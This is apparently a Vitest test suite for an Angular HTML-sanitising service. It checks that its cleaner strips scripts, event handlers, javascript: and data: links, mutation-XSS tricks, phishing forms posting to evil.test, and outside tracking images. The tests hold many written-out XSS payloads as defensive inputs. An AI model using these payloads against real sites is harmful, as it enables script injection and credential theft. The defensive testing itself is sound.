import { HttpClient, HttpContext, provideHttpClient, withInterceptors } from '@angular/common/http';
import { HttpTestingController, provideHttpClientTesting } from '@angular/common/http/testing';
import { ApplicationRef, SecurityContext } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer, SafeValue } from '@angular/platform-browser';
import { describe, expect, it } from 'vitest';
import { LaterRegistry } from '../../lib/later/later-work';
import xssPayloads from '../../../e2e/fixtures/xss-payloads.json';
import { CleanedText, OWN_FILE, PURIFIER_ROAD, Trust, cleanerFirst } from './trust';

const raw = (value: SafeValue) => (value as any).changingThisBreaksApplicationSecurity as string;
const html = (text: unknown, rich = false) => raw(TestBed.inject(Trust).html(text, rich));
const link = (href: string, text = href) => `<a href="${href}" target="_blank">${text}</a>`;

function parse(markup: string): HTMLTemplateElement {
  const t = document.createElement('template');
  t.innerHTML = markup;
  return t;
}

/** Everything that could run script once the markup is shown. */
function scriptRisks(markup: string): string[] {
  const found: string[] = [];
  for (const el of Array.from(parse(markup).content.querySelectorAll('*'))) {
    if (el.localName === 'script') found.push('script element');
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = Array.from(attr.value)
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase();
      if (name.startsWith('on')) found.push(`${el.localName} ${name}`);
      if (name === 'srcdoc') found.push('srcdoc');
      if (['href', 'src', 'action', 'formaction', 'xlink:href'].includes(name)) {
        if (/^\w+script:/.test(value) || (value.startsWith('data:') && !value.startsWith('data:image/'))) {
          found.push(`${el.localName} ${name}=${attr.value}`);
        }
      }
    }
  }
  return found;
}

describe('Trust.html cleaning', () => {
  it.each([undefined, null])('gives empty HTML for %s', (value) => {
    expect(html(value)).toBe('');
    expect(html(value, true)).toBe('');
  });

  it('takes other values by their text form', () => {
    expect(html(42)).toBe('42');
  });

  it.each([
    ['script element', '<p>a</p><script>alert(1)</script>b', '<p>a</p>b'],
    ['image error handler', '<img src="x.png" alt="" onerror="alert(1)">', '<img src="x.png" alt="">'],
    ['handlers of any casing', '<div onclick="x()" ONMOUSEOVER="y()" class="c">t</div>', '<div class="c">t</div>'],
    ['script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['odd casing', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['entity-encoded scheme', '<a href="jav&#x61;script:alert(1)">x</a>', '<a>x</a>'],
    ['decimal entities', '<a href="&#106;&#97;vascript:alert(1)">x</a>', '<a>x</a>'],
    ['blanks inside the scheme', '<a href=" java&#9;script:alert(1)">x</a>', '<a>x</a>'],
    ['other script scheme', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['data link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', '<a>x</a>'],
    ['srcdoc', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>', '<iframe></iframe>'],
    ['script frame', '<iframe src="javascript:alert(1)"></iframe>', '<iframe></iframe>'],
    ['data frame', '<iframe src="DATA:text/html,x"></iframe>', '<iframe></iframe>'],
    ['data media source', '<video><source src="data:video/mp4;base64,AAAA"></video>', '<video><source></video>'],
  ])('removes a %s', (_name, input, expected) => {
    expect(html(input)).toBe(expected);
    expect(scriptRisks(html(input, true))).toEqual([]);
  });

  it.each([
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<svg><script>alert(1)</script><animate onbegin="alert(1)"/></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    '<style></style><img src=x onerror=alert(1)>',
    '<img src="x" onerror=alert(1)//',
    '<a href="javascript&colon;alert(1)">x</a>',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
    'Re: |<img src=x onerror=alert(1)>|\nhttp://a.b',
  ])('leaves nothing that runs script from %s', (input) => {
    expect(scriptRisks(html(input))).toEqual([]);
    expect(scriptRisks(html(input, true))).toEqual([]);
  });

  it.each([
    ['a leading style element with classes', '<style>.x{color:red}</style><p class="x" style="color:blue">t</p>'],
    [
      'a frame of an online video',
      '<iframe width="560" height="315" src="https://www.youtube.com/embed/abc?rel=0" frameborder="0" ' +
        'allow="autoplay; encrypted-media" allowfullscreen="" scrolling="no"></iframe>',
    ],
    ['a table', '<table class="t"><tbody><tr><td colspan="2">c</td></tr></tbody></table>'],
    ['an image with a data address', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="p" width="10">'],
    ['a data attribute', '<div data-id="7" title="t">x</div>'],
  ])('keeps %s', (_name, input) => {
    expect(html(input)).toBe(input);
  });

  it('keeps links as they are, with no handler: they open through the element that shows them', () => {
    const input =
      '<abbr title="t">A</abbr><a href="https://x.org/p?q=1" target="_blank" class="c">x</a>' +
      '<map><area shape="rect" coords="0,0,1,1" href="https://x.org/m"></map>';
    expect(html(input)).toBe(input);
  });

  it.each([
    ['a form with a password field', '<p>Sign in</p><form action="http://evil.test/steal" method="post"><input type="password" name="pw"><button>Go</button></form>', '<p>Sign in</p>Go'],
    ['controls outside a form', '<input type="text" value="x"><select><option>a</option></select><textarea>t</textarea>b', 'atb'],
    ['controls tied to a form elsewhere', '<button form="f" formaction="http://evil.test/">b</button><output>o</output><datalist><option value="v"></option></datalist>', 'bo'],
    ['script addresses of forms', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">b</button></form>', 'b'],
  ])('drops %s, keeping only its text', (_name, input, expected) => {
    const out = html(input);
    expect(out).toBe(expected);
    expect(parse(html(input, true)).content.querySelectorAll('form, input, button, select, textarea, option, output, datalist')).toHaveLength(0);
  });

  it('keeps an image map working under the prefixed name', () => {
    expect(html('<img usemap="#m" src="p.png" alt="Plan"><map name="m"><area href="https://x.org/"></map>')).toBe(
      '<img usemap="#user-content-m" src="p.png" alt="Plan"><map name="user-content-m"><area href="https://x.org/"></map>',
    );
    expect(html('<img usemap="#user-content-m" alt="">')).toBe('<img usemap="#user-content-m" alt="">');
  });

  it.each([
    ['no text alternative is marked as decoration', '<p>a<img src="p.png"></p>', '<p>a<img src="p.png" alt=""></p>'],
    ['its own text alternative stays', '<img src="p.png" alt="The new benches">', '<img src="p.png" alt="The new benches">'],
    ['an empty one stays empty', '<img src="p.png" alt="">', '<img src="p.png" alt="">'],
  ])('a picture with %s', (_name, input, expected) => {
    expect(html(input)).toBe(expected);
    expect(html(input, true)).toBe(expected);
  });

  it.each([
    ['an image named as a page global', '<img name="openExternal" src="x.png">', 'openExternal'],
    ['an element with the id of a page global', '<p id="callApi">x</p>', 'callApi'],
    ['a frame named as a document property', '<iframe name="cookie"></iframe>', 'cookie'],
    ['an anchor named as a page global', '<a name="sendDebug" id="deblog">x</a>', 'sendDebug'],
  ])('keeps no name or id that could shadow a global: %s', (_name, input, word) => {
    const kept = parse(html(input)).content;
    for (const el of Array.from(kept.querySelectorAll('[name], [id]'))) {
      for (const value of [el.getAttribute('name'), el.getAttribute('id')]) {
        if (value !== null) expect(value).toMatch(/^user-content-/);
      }
    }
    const shown = document.createElement('div');
    shown.innerHTML = html(input);
    document.body.appendChild(shown);
    try {
      expect((document as any)[word] instanceof Element).toBe(false);
      expect((window as any)[word] instanceof Element).toBe(false);
    } finally {
      shown.remove();
    }
  });

  it('reads back as the same markup through the Angular sanitiser road', () => {
    const value = TestBed.inject(Trust).html('<b>x</b>');
    expect(TestBed.inject(DomSanitizer).sanitize(SecurityContext.HTML, value)).toBe('<b>x</b>');
  });
});

describe('Trust.html of text viewers wrote', () => {
  const OWN = 'https://api.kivora.test/api/';
  const own = `${OWN}file/RUUMA/p.png`;
  const viewer = (text: unknown, rich = false) => {
    const trust = TestBed.inject(Trust);
    trust.setOwnServers([OWN, undefined, 'not an address']);
    return raw(trust.html(text, rich, 'viewer'));
  };
  const elements = (markup: string) => Array.from(parse(markup).content.querySelectorAll('*')).map((el) => el.localName);
  const HOSTILE_ELEMENTS = ['style', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'video', 'audio', 'source', 'dialog', 'link', 'meta', 'base', 'form', 'input', 'button'];
  const HOSTILE_ATTRIBUTES = ['style', 'class', 'id', 'name', 'srcset', 'background', 'poster', 'popover'];
  const attributes = (markup: string) => Array.from(parse(markup).content.querySelectorAll('*')).flatMap((el) => el.getAttributeNames());

  // [case, input, expected]
  it.each([
    ['a style element', '<style>body{display:none}</style><p>hi</p>', '<p>hi</p>'],
    ['a style element after text', 'hi<style>*{visibility:hidden}</style>', 'hi'],
    ['a style attribute that covers the page', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Sale!</div>', '<div>Sale!</div>'],
    ['the page’s own classes that cover it', '<div class="position-fixed top-0 start-0 w-100 h-100 modal-backdrop">x</div>', '<div>x</div>'],
    ['an id the page’s rules could style', '<p id="kiv-route-view">x</p>', '<p>x</p>'],
    ['a frame', '<p>a</p><iframe src="https://evil.test/" width="4000" height="4000"></iframe>', '<p>a</p>'],
    ['an object and an embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">b', 'b'],
    ['a picture from outside', '<p>a<img src="https://evil.test/track.png" alt="x"></p>', '<p>a</p>'],
    ['a picture from outside written without scheme', '<img src="//evil.test/t.png">', ''],
    ['a picture of our server’s name on another port', '<img src="https://api.kivora.test:8443/api/file/X/p.png">', ''],
    ['an inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
    ['pictures in other attributes', '<img src="' + own + '" srcset="https://evil.test/a.png 2x" width="5000" height="5000" alt="">', '<img src="' + own + '" alt="">'],
    ['an outside picture of a table', '<table background="https://evil.test/b.png"><tbody><tr><td>c</td></tr></tbody></table>', '<table><tbody><tr><td>c</td></tr></tbody></table>'],
    ['svg with its pictures and styles', '<svg><image href="https://evil.test/i.png"></image><style>*{}</style></svg>t', 't'],
    ['media players', '<video src="https://evil.test/v.mp4" autoplay></video><audio src="https://evil.test/a.mp3"></audio>v', 'v'],
    ['an open dialog laid over the page', '<dialog open>Click me</dialog>', 'Click me'],
    ['a form', '<form action="https://evil.test/"><input name="pw"><button>Go</button></form>', 'Go'],
    ['data and aria attributes', '<span data-bs-toggle="modal" aria-hidden="true" role="button">x</span>', '<span>x</span>'],
  ])('drops %s', (_case, input, expected) => {
    expect(viewer(input)).toBe(expected);
    expect(scriptRisks(viewer(input, true))).toEqual([]);
  });

  it.each([
    ['a picture from our own server', `<p><img src="${own}" alt="Our map"></p>`],
    ['text markup and links', '<p><b>Bold</b> <em>it</em> <a href="https://x.org/" target="_blank">x</a></p><ul><li>one</li></ul>'],
    ['a table', '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>'],
  ])('keeps %s', (_case, input) => {
    expect(viewer(input)).toBe(input);
  });

  it('gives a picture of our server with no text alternative an empty one', () => {
    expect(viewer(`<img src="${own}">`)).toBe(`<img src="${own}" alt="">`);
  });

  it('leaves nothing of the known hostile payloads that runs, styles, frames or loads from outside', () => {
    const kept: string[] = [];
    for (const [i, payload] of (xssPayloads as string[]).entries()) {
      for (const out of [viewer(payload), viewer(payload, true)]) {
        const found = [
          ...scriptRisks(out),
          ...elements(out).filter((name) => HOSTILE_ELEMENTS.includes(name)),
          ...attributes(out).filter((name) => HOSTILE_ATTRIBUTES.includes(name)),
          ...Array.from(parse(out).content.querySelectorAll('img'))
            .map((img) => img.getAttribute('src') ?? '')
            .filter((src) => !src.startsWith(OWN)),
        ];
        if (found.length > 0) kept.push(`payload ${i}: ${found.join(', ')}`);
      }
    }
    expect(kept).toEqual([]);
  });

  it('leaves the authors’ profile as it was: their styles, frames and outside pictures stay', () => {
    const input = '<style>p{color:red}</style><p style="color:blue">t</p><iframe src="https://www.youtube.com/embed/a"></iframe><img src="https://x.org/p.png" alt="">';
    TestBed.inject(Trust).setOwnServers([OWN]);
    expect(html(input)).toBe(input);
  });

  it('knows no own server until the settings name one, and then only those', () => {
    const trust = TestBed.inject(Trust);
    expect(raw(trust.html(`<img src="${own}">`, false, 'viewer'))).toBe('');
    trust.setOwnServers(['https://files.kivora.test/']);
    expect(raw(trust.html(`<img src="${own}">`, false, 'viewer'))).toBe('');
    expect(raw(trust.html('<img src="https://files.kivora.test/a/b.png">', false, 'viewer'))).toBe('<img src="https://files.kivora.test/a/b.png" alt="">');
  });
});

describe('Trust.html rich', () => {
  it.each([
    ['a web address with a path', 'see http://a.b/c?d=1&e=2#f now', `see ${link('http://a.b/c?d=1&amp;e=2#f')} now`],
    ['the full stop after a bare host', 'Go to https://a.com.', `Go to ${link('https://a.com.')}`],
    ['a comma ends the address', 'http://a.com, next', `${link('http://a.com')}, next`],
    ['an ftp address', 'ftp://files.x.org/pub/', link('ftp://files.x.org/pub/')],
    ['an upper-case scheme stays text', 'HTTP://A.COM', 'HTTP://A.COM'],
    ['an address after a quote stays text', 'say "http://a.b" or \'http://c.d\'', 'say "http://a.b" or \'http://c.d\''],
    ['an address inside a word stays text', 'xhttp://a.b', 'xhttp://a.b'],
    ['a www address', 'visit www.example.com/x today', `visit ${link('http://www.example.com/x', 'www.example.com/x')} today`],
    ['www inside a web address is linked once', 'http://www.a.b', link('http://www.a.b')],
    ['www after a slash stays text', 'see /www.a.b', 'see /www.a.b'],
    ['an e-mail address', 'mail jo.doe@mail.example.co.uk', `mail ${link('mailto:jo.doe@mail.example.co.uk', 'jo.doe@mail.example.co.uk')}`],
    ['an e-mail address after a colon stays text', 'mailto:jo@x.com', 'mailto:jo@x.com'],
    ['an upper-case top-level part stays text', 'jo@x.COM', 'jo@x.COM'],
    ['an e-mail address in a web path is not linked again', 'http://a.b/x@y.com', link('http://a.b/x@y.com')],
    ['a reply quote', 'Re: |quoted text|\nmy answer', '<span class="replyto">quoted text</span><br>my answer'],
    [
      'two reply quotes as one span',
      'Re: |one|\nRe: |two|\nend',
      '<span class="replyto">one|<br>Re: |two</span><br>end',
    ],
    ['a reply marker inside a line stays text', 'x Re: |a|', 'x Re: |a|'],
    ['a reply marker without a closing bar stays text', 'Re: |a', 'Re: |a'],
    ['a link inside a reply quote', 'Re: |see http://a.b|', `<span class="replyto">see ${link('http://a.b')}</span>`],
    ['line feeds with and without carriage return', 'a\r\nb\nc\n', 'a<br>b<br>c<br>'],
    ['an address inside markup', '<b>http://a.b</b>', `<b>${link('http://a.b')}</b>`],
    ['addresses in attribute values stay as they are', '<img src="http://a.b/i.png" alt="www.a.b">', '<img src="http://a.b/i.png" alt="www.a.b">'],
    ['style text stays as it is', '<style>p{background:url(http://a.b/i.png)}\n</style>x', '<style>p{background:url(http://a.b/i.png)}\n</style>x'],
  ])('rewrites %s', (_name, input, expected) => {
    expect(html(input, true)).toBe(expected);
  });

  it('leaves text unchanged without rich', () => {
    expect(html('http://a.b\nwww.c.d', false)).toBe('http://a.b\nwww.c.d');
  });

  it.each([
    'http://x.com/"onmouseover="alert(1)',
    "www.x.com/'onfocus='alert(1)' autofocus='",
    'jo@x.com"onclick="alert(1)',
    '&lt;a href="javascript:alert(1)"&gt;http://a.b&lt;/a&gt;',
    'http://a.b/&lt;img&#32;src=x&#32;onerror=alert(1)&gt;',
  ])('never makes an attribute or markup from the text %s', (input) => {
    const out = html(input, true);
    expect(scriptRisks(out)).toEqual([]);
    for (const a of Array.from(parse(out).content.querySelectorAll('a'))) {
      expect(a.getAttributeNames()).toEqual(['href', 'target']);
      expect(a.getAttribute('href')).toMatch(/^(https?:\/\/|mailto:)[\w.:@/-]*$/);
    }
    expect(parse(out).content.querySelectorAll('img').length).toBe(0);
  });
});

describe('Trust.url', () => {
  it.each([
    'https://help.example.org/form?x=1',
    'http://a.b/logout',
    'blob:http://localhost/1234-abcd',
    'files/player.html',
    '/relative/path',
    '//cdn.example.org/x',
  ])('marks %s as trusted unchanged', (address) => {
    expect(raw(TestBed.inject(Trust).url(address))).toBe(address);
  });

  it.each([
    'javascript:alert(1)',
    ' JavaScript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:x',
    'file:///etc/passwd',
    null,
    undefined,
  ])('gives about:blank for %s', (address) => {
    expect(raw(TestBed.inject(Trust).url(address))).toBe('about:blank');
  });
});

describe('cleanerFirst: server answers wait for the cleaner', () => {
  /** A page at its start: the cleaner's code is not in yet (tests otherwise start with it in). */
  function startingPage(codeIn: boolean) {
    TestBed.configureTestingModule({ providers: [provideHttpClient(withInterceptors([cleanerFirst])), provideHttpClientTesting()] });
    if (!codeIn) TestBed.inject(LaterRegistry).workArrived(PURIFIER_ROAD, undefined);
    const http = TestBed.inject(HttpClient);
    const server = TestBed.inject(HttpTestingController);
    const seen: string[] = [];
    const trust = TestBed.inject(Trust);
    const ask = (url: string) =>
      http.get<{ text: string }>(url).subscribe({
        next: (body) => seen.push(`${url}: ${raw(trust.html(body.text))}`),
        error: () => seen.push(`${url}: failed`),
        complete: () => seen.push(`${url}: done`),
      });
    return { server, seen, ask, trust };
  }

  it('holds answers and failures, in order, until the code is in; then every markup is cleaned', async () => {
    const { server, seen, ask, trust } = startingPage(false);
    expect(trust.isReady()).toBe(false);
    ask('/a');
    ask('/b');
    server.expectOne('/a').flush({ text: '<b>bold</b><img src="x" alt="" onerror="alert(1)">' });
    server.expectOne('/b').flush('down', { status: 503, statusText: 'Unavailable' });
    expect(seen).toEqual([]);
    await TestBed.inject(ApplicationRef).whenStable();
    expect(trust.isReady()).toBe(true);
    expect(seen).toEqual(['/a: <b>bold</b><img src="x" alt="">', '/a: done', '/b: failed']);
  });

  it("passes the client's own files at once while the code is not in, and still holds the server's answers", () => {
    const { server, seen, ask } = startingPage(false);
    const http = TestBed.inject(HttpClient);
    http.get('/settings/local_settings', { context: new HttpContext().set(OWN_FILE, true) }).subscribe(() => seen.push('own file'));
    ask('/d');
    server.expectOne('/d').flush({ text: 'x' });
    server.expectOne('/settings/local_settings').flush({ env: 'web' });
    expect(seen).toEqual(['own file']);
  });

  it('passes answers at once when the code is in', () => {
    const { server, seen, ask } = startingPage(true);
    ask('/c');
    server.expectOne('/c').flush({ text: '<i>x</i>' });
    expect(seen).toEqual(['/c: <i>x</i>', '/c: done']);
  });

  it('shows markup asked for before the code is in as its text only, and cleaned in a binding once the code is in', async () => {
    const { trust } = startingPage(false);
    const before = raw(trust.html('<b>Saved</b> <img src=x onerror="alert(1)">twice &amp; <i>more</i>'));
    expect(before).toBe('Saved twice &amp; more');
    expect(raw(trust.html(''))).toBe('');
    const binding = new CleanedText(trust);
    const markup = '<b>Saved</b><img src=x alt="" onerror="alert(1)">';
    const first = binding.html(markup);
    expect(raw(first)).toBe('Saved');
    await TestBed.inject(ApplicationRef).whenStable();
    // The same text, read again on the next pass: cleaned now, and kept while nothing changes.
    const cleaned = binding.html(markup);
    expect(raw(cleaned)).toBe('<b>Saved</b><img src="x" alt="">');
    expect(binding.html(markup)).toBe(cleaned);
  });
});
